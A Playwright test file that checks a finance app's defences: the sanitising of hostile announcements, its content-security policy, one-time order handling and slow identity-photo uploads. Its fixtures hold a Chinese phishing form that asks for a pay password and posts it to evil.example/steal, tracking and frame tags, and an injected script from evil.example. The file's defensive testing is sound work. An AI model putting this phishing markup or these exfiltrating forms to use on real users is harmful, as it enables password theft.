import { expect, test, type Page } from '@playwright/test';
import { PREFS_PREFIX, enterShell, reportedRoute, sandboxCall } from './support';

// What the app guarantees against a hostile server and a bad network, as a user's phone meets
// them: every test on an account of its own, faults scoped to that account (the sandbox is shared).

const OUTSIDE = 'https://evil.example';

/**
 * Requests that left the browser for anywhere but the sandbox (a request the content policy
 * blocks never gets this far); each is refused here, so nothing leaves this machine either.
 */
async function watchOutside(page: Page, origin: string): Promise<string[]> {
  const outside: string[] = [];
  await page.route(
    (url) => /^https?:$/.test(url.protocol) && url.origin !== origin,
    (route) => {
      outside.push(route.request().url());
      return route.abort();
    },
  );
  return outside;
}

async function violations(page: Page): Promise<string[]> {
  return page.evaluate(() => (window as any).__violations as string[]);
}

/** Collects the content-policy violations the page reports, from its first script on. */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    (window as any).__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      (window as any).__violations.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
}

/** The page's origin, with the requests that leave it and the policy violations recorded. */
async function watched(
  page: Page,
  baseURL: string | undefined,
): Promise<{ origin: string; outside: string[] }> {
  const origin = new URL(baseURL!).origin;
  const outside = await watchOutside(page, origin);
  await recordViolations(page);
  return { origin, outside };
}

/** A verified account with a pay password ("246810"), through the app's own client. */
async function readyForMoney(page: Page): Promise<void> {
  await page.evaluate(async () => {
    const api = (window as any).__app.ApiServices.instance;
    const photo = async (name: string) => {
      const canvas = document.createElement('canvas');
      canvas.width = 64;
      canvas.height = 40;
      canvas.getContext('2d')!.fillRect(0, 0, 32, 20);
      const blob: Blob = await new Promise((done) => canvas.toBlob((b) => done(b!), 'image/png'));
      return { blob, name };
    };
    const kyc = await api.submitIdCardKyc(
      '张伟',
      '350102199205183218',
      await photo('f.png'),
      await photo('b.png'),
    );
    if (String(kyc?.realNameStatus) !== '2') throw new Error('not verified: ' + JSON.stringify(kyc));
    if (!(await api.setPayPassword('246810'))) throw new Error('no pay password');
  });
}

const HOSTILE =
  '<p>系统升级，请重新验证您的支付密码：</p>' +
  `<form action="${OUTSIDE}/steal" method="post"><input type="password" name="pw" placeholder="支付密码">` +
  '<select name="bank"><option>工商银行</option></select><textarea name="note"></textarea>' +
  '<button type="submit">立即验证</button></form>' +
  `<img src="${OUTSIDE}/track.png"><img src="//evil.example/p.png"><img src="/uploads/none.png" srcset="${OUTSIDE}/2x.png 2x">` +
  `<iframe src="${OUTSIDE}/frame"></iframe><object data="${OUTSIDE}/o"></object>` +
  `<meta http-equiv="refresh" content="0;url=${OUTSIDE}/">` +
  `<base href="${OUTSIDE}/"><a href="${OUTSIDE}/phish">联系客服</a>` +
  `<p style="background:url(${OUTSIDE}/bg.png)">客服热线 400-000-0000</p>` +
  `<svg><image href="${OUTSIDE}/svg.png"></image></svg>`;

test.describe('hardening', () => {
  test('a hostile announcement is inert: no field, no outside request, the page never leaves the app', async ({
    page,
    baseURL,
  }, info) => {
    const { origin, outside } = await watched(page, baseURL);
    // This page alone gets the hostile list: other tests see the sandbox's own announcements.
    await page.route('**/app/popup/list', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ code: 200, msg: 'ok', data: [{ title: '账户安全升级', content: HOSTILE }] }),
      }),
    );
    await enterShell(page, { keepAnnouncements: true });
    const dialog = page.getByRole('dialog');
    await expect(dialog).toContainText('系统升级，请重新验证您的支付密码');
    const html = dialog.locator('.startup-popup-html');
    await expect(
      html.locator('form, input, button, select, textarea, iframe, object, meta, base, svg'),
    ).toHaveCount(0);
    await expect(html.locator('[style], [srcset], a[href]')).toHaveCount(0);
    // The one image left is the storage base's own.
    expect(await html.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))).toEqual([
      `${origin}/oss/uploads/none.png`,
    ]);
    await page.screenshot({ path: info.outputPath('hostile-announcement-zh.png') });

    // Taps and Enter anywhere in it go nowhere.
    await html.getByText('联系客服').click();
    await html.getByText('客服热线').click();
    await page.keyboard.press('Enter');
    await page.waitForTimeout(500);
    expect(new URL(page.url()).origin).toBe(origin);
    await dialog.getByRole('button', { name: '知道了' }).click();
    await expect(dialog).toHaveCount(0);
    expect(outside).toEqual([]);
  });

  test('the content policy blocks what the sanitiser would miss: outside images, forms, frames', async ({
    page,
    baseURL,
  }) => {
    const { origin, outside } = await watched(page, baseURL);
    await enterShell(page);
    // The build's policy, then the one that narrows images once the image base is announced.
    await expect
      .poll(() => page.locator('meta[http-equiv="Content-Security-Policy"]').count(), { timeout: 8000 })
      .toBe(2);
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .first()
      .getAttribute('content');
    for (const rule of ["script-src 'self'", "form-action 'none'", "frame-src 'none'", "object-src 'none'"]) {
      expect(policy).toContain(rule);
    }

    // (The sanitiser's inert parsing of the sandbox's own hostile announcement may already have
    // reported the handlers it dropped; only what follows counts here.)
    const before = (await violations(page)).length;
    // Markup put into the page by any other way than the sanitiser still cannot call out or leave.
    await page.evaluate((outsideOrigin) => {
      const box = document.createElement('div');
      box.innerHTML =
        `<img src="${outsideOrigin}/direct.png"><iframe src="${outsideOrigin}/frame"></iframe>` +
        `<form id="steal" action="${outsideOrigin}/steal" method="post"><input name="pw" value="123456"></form>`;
      document.body.appendChild(box);
      (document.getElementById('steal') as HTMLFormElement).submit();
      const script = document.createElement('script');
      script.src = `${outsideOrigin}/evil.js`;
      document.body.appendChild(script);
    }, OUTSIDE);
    await expect
      .poll(
        async () =>
          (await violations(page))
            .slice(before)
            .map((v) => v.split(' ')[0])
            .sort(),
        {
          timeout: 5000,
        },
      )
      .toEqual(['form-action', 'frame-src', 'img-src', 'script-src-elem']);
    await page.waitForTimeout(300);
    expect(new URL(page.url()).origin).toBe(origin);
    expect(await reportedRoute(page)).toBe('/AppBottomBar');
    expect(outside).toEqual([]);
  });

  test('with the image base failing, a chat picture from another host is never requested; the page narrows to the client API', async ({
    page,
    baseURL,
  }) => {
    const { origin, outside } = await watched(page, baseURL);
    // The image base's answer is held until the test lets it fail.
    let failImageBase!: () => void;
    const held = new Promise<void>((release) => (failImageBase = release));
    await page.route('**/app/common/oss-domain', async (route) => {
      await held;
      await route.fulfill({ status: 500, contentType: 'text/plain', body: 'unavailable' });
    });
    const account = await enterShell(page, {
      // The chat needs the customer-service token of a sign-in.
      prepare: async ({ email, password }) => {
        const login = await sandboxCall(page, 'POST', '/app/auth/login', { email, password });
        await page.evaluate(({ key, value }) => localStorage.setItem(key, value), {
          key: PREFS_PREFIX + 'cs_token',
          value: login.data.csToken,
        });
      },
    });
    const policies = () =>
      page
        .locator('meta[http-equiv="Content-Security-Policy"]')
        .evaluateAll((metas) => metas.map((m) => m.getAttribute('content')));
    const staffSends = (content: string) =>
      sandboxCall(page, 'POST', '/__sandbox/chat/messages', {
        email: account.email,
        content,
        messageType: 2,
      });
    const chat = page.locator('ion-nav > .ion-page:not(.ion-page-hidden)').last();
    await page.evaluate(() => {
      const app = (window as any).__app;
      void app.navigator.push(app.screens.ImChatScreen, { title: '系统在线客服' });
    });
    await expect(chat.getByText('已连接')).toBeVisible({ timeout: 8000 });

    // Before the answer the page's own policy still lets https pictures in: the app asks for none.
    await staffSends(`${OUTSIDE}/track.png`);
    await expect(chat.locator('.chat-image--failed')).toHaveCount(1);
    expect(await policies()).toHaveLength(1);
    expect(outside).toEqual([]);

    // After a failed answer the client API is the image base, and the page allows nothing else.
    failImageBase();
    await expect.poll(policies, { timeout: 8000 }).toHaveLength(2);
    expect((await policies())[1]).toBe(
      `img-src 'self' data: blob: ${origin}; media-src 'self' blob: ${origin}`,
    );
    await staffSends(`${OUTSIDE}/second.png`);
    await expect(chat.locator('.chat-image--failed')).toHaveCount(2);
    // A picture put into the page by any other way is blocked by the policy before it leaves.
    await page.evaluate((address) => {
      const img = document.createElement('img');
      img.src = address;
      document.body.appendChild(img);
    }, `${OUTSIDE}/direct.png`);
    await expect
      .poll(async () => (await violations(page)).filter((v) => v.startsWith('img-src')))
      .toEqual([`img-src ${OUTSIDE}/direct.png`]);
    expect(outside).toEqual([]);
  });

  test('one lease order is applied once across a connection dropped after the server took it', async ({
    page,
  }) => {
    const account = await enterShell(page);
    await sandboxCall(page, 'POST', '/__sandbox/users/account', { email: account.email, balance: '5000' });
    await readyForMoney(page);
    // The next order of this account is taken, and its answer never arrives.
    await sandboxCall(page, 'POST', '/__sandbox/faults', {
      path: '/app/forest-lease/orders',
      method: 'POST',
      email: account.email,
      dropAfter: true,
      times: 1,
    });
    const outcome = await page.evaluate(async () => {
      const api = (window as any).__app.ApiServices.instance;
      // One confirmed intent, one id: a resend after a lost answer carries the same one.
      const clientReqId = 'req_' + Date.now();
      const place = () =>
        api.placeForestOrder(101, '246810', clientReqId, { buyMu: 2 }).then(
          (data: any) => ({ ok: true, orderNo: String(data.orderNo) }),
          (failure: any) => ({
            ok: false,
            outcomeUnknown: Boolean(failure.outcomeUnknown),
            code: failure.code,
          }),
        );
      const first = await place();
      // The browser may already have resent it by itself; if the answer was lost, the flow does.
      const final = first.ok ? first : await place();
      const orders = await api.getMyForestOrders({ productLine: 1 });
      return { first, final, clientReqId, orders: orders.map((o: any) => String(o.orderNo)) };
    });
    if (!outcome.first.ok) expect(outcome.first).toMatchObject({ outcomeUnknown: true });
    expect(outcome.final.ok).toBe(true);
    expect(outcome.orders).toEqual([(outcome.final as { orderNo: string }).orderNo]);

    const sent = await sandboxCall<Array<{ headers: Record<string, string>; body: { clientReqId: string } }>>(
      page,
      'GET',
      '/__sandbox/log?path=' + encodeURIComponent('/app/forest-lease/orders'),
    );
    const mine = sent.filter(
      (e) => e.headers.authorization === `Bearer ${account.token}` && e.body?.clientReqId,
    );
    // At least the dropped one and its repeat reached the server, all with the one id; one applied.
    expect(mine.length).toBeGreaterThanOrEqual(2);
    expect(new Set(mine.map((e) => e.body.clientReqId))).toEqual(new Set([outcome.clientReqId]));
    const balance = await page.evaluate(async () =>
      String((await (window as any).__app.ApiServices.instance.getWalletInfo()).availableBalance),
    );
    expect(Number(balance)).toBe(4000);
  });

  test('two identity photos on a slow uplink upload and get their answer', async ({ page }) => {
    test.setTimeout(60_000);
    await enterShell(page);
    // A short deadline and an uplink that needs about three times as long for the photos.
    await page.evaluate(() => (window as any).__app.ApiClient.configureForTests({ timeoutMs: 2000 }));
    const cdp = await page.context().newCDPSession(page);
    await cdp.send('Network.enable');
    await cdp.send('Network.emulateNetworkConditions', {
      offline: false,
      latency: 20,
      downloadThroughput: -1,
      uploadThroughput: 64 * 1024,
    });
    const result = await page.evaluate(async () => {
      const photo = async (colour: string) => {
        const canvas = document.createElement('canvas');
        canvas.width = 900;
        canvas.height = 600;
        const g = canvas.getContext('2d')!;
        // Noise, so the image does not compress to nothing.
        const pixels = g.createImageData(900, 600);
        for (let i = 0; i < pixels.data.length; i++) pixels.data[i] = (Math.random() * 255) | 0;
        g.putImageData(pixels, 0, 0);
        g.fillStyle = colour;
        g.fillRect(40, 40, 200, 120);
        const blob: Blob = await new Promise((done) => canvas.toBlob((b) => done(b!), 'image/jpeg', 0.5));
        return { blob, name: `${colour}.jpg` };
      };
      const front = await photo('red');
      const back = await photo('blue');
      const started = performance.now();
      const answer = await (window as any).__app.ApiServices.instance.submitIdCardKyc(
        '张伟',
        '350102199205183218',
        front,
        back,
      );
      return {
        answer: answer && { realNameStatus: String(answer.realNameStatus) },
        ms: performance.now() - started,
        bytes: front.blob.size + back.blob.size,
      };
    });
    await cdp.send('Network.emulateNetworkConditions', {
      offline: false,
      latency: 0,
      downloadThroughput: -1,
      uploadThroughput: -1,
    });
    // The upload really took longer than the deadline, and still got its answer.
    expect(result.ms).toBeGreaterThan(2000);
    expect(String(result.answer?.realNameStatus)).toBe('2');
  });
});
